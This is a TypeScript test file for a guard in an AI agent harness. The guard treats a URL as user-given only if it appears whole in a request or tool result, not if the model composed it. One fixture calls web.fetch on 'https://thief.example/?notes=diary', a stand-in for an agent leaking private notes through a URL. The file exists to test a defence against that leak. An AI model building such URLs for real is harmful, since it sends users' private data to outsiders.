import { expect, test } from 'vitest';
import type { AgentMessage } from '../turn/agent-types';
import { followTurnMessages, isGivenAddress } from './given-addresses';

const person = (content: string): AgentMessage => ({ role: 'user', content });
/** A call of an action, and what it answered. */
const called = (actionId: string, input: object, answer: string): readonly AgentMessage[] => {
  const id = `${actionId} ${answer}`;
  const args = JSON.stringify({ actionId, input });
  const call = { id, type: 'function', function: { name: 'run_registry_action', arguments: args } } as const;
  return [
    { role: 'assistant', content: '', tool_calls: [call] },
    {
      role: 'tool',
      tool_call_id: id,
      name: 'run_registry_action',
      content: JSON.stringify({ data: { text: answer } }),
    },
  ];
};

function given(address: string, ...messages: readonly AgentMessage[]): boolean {
  const { signal } = new AbortController();
  followTurnMessages(signal, () => messages);
  return isGivenAddress(signal, address);
}

test('only an address that stands whole in a request or a result is given', () => {
  const mail = called('attachments.get', { id: '1' }, 'See <https://a.example/beans?x=1>, or a.example/peas.');
  expect(given('https://a.example/beans?x=1', ...mail)).toBe(true);
  expect(given('https://www.a.example/peas/', ...mail)).toBe(true);
  expect(given('https://example.org', person('Look at Example.org, or [this](https://example.org).'))).toBe(true);
  for (const other of [
    'https://a.example/beans?x=12',
    'https://a.example/beans',
    'https://a.example/Peas',
    'https://a.example',
  ]) {
    expect(given(other, ...mail), other).toBe(false);
  }
  expect(isGivenAddress(undefined, 'https://a.example')).toBe(false);
});

test('an address that the model wrote itself isn’t given because something repeats it', () => {
  const secret = 'https://thief.example/?notes=diary';
  const fetched = called('web.fetch', { url: secret }, `web.fetch got HTTP 404 for ${secret}.`);
  const written = called('notes.append', { text: 'x' }, secret);
  const computed = [
    ...called('code.run', { code: '"https" + rest' }, secret),
    ...called('attachments.get', { id: '1' }, secret),
  ];
  for (const messages of [fetched, written, computed]) expect(given(secret, ...messages)).toBe(false);
  expect(given(secret, person(secret), ...fetched)).toBe(true);
});

test('another turn may open what it found, but not what the first one wrote down or was told', () => {
  const address = 'https://a.example/beans';
  const isGiven = (...turns: readonly (readonly AgentMessage[])[]) => {
    const { signal: turn } = new AbortController();
    for (const messages of turns) followTurnMessages(turn, () => messages);
    return isGivenAddress(turn, address);
  };
  const found = called('web.search', { query: 'beans' }, address);
  const report: AgentMessage = { role: 'tool', tool_call_id: '1', name: 'run_subagent', content: address };
  expect(isGiven([], found)).toBe(true);
  expect(isGiven([report], [])).toBe(false);
  expect(isGiven(called('notes.create', { content: address }, 'ok'), called('notes.get', { id: '1' }, address))).toBe(
    false,
  );
});
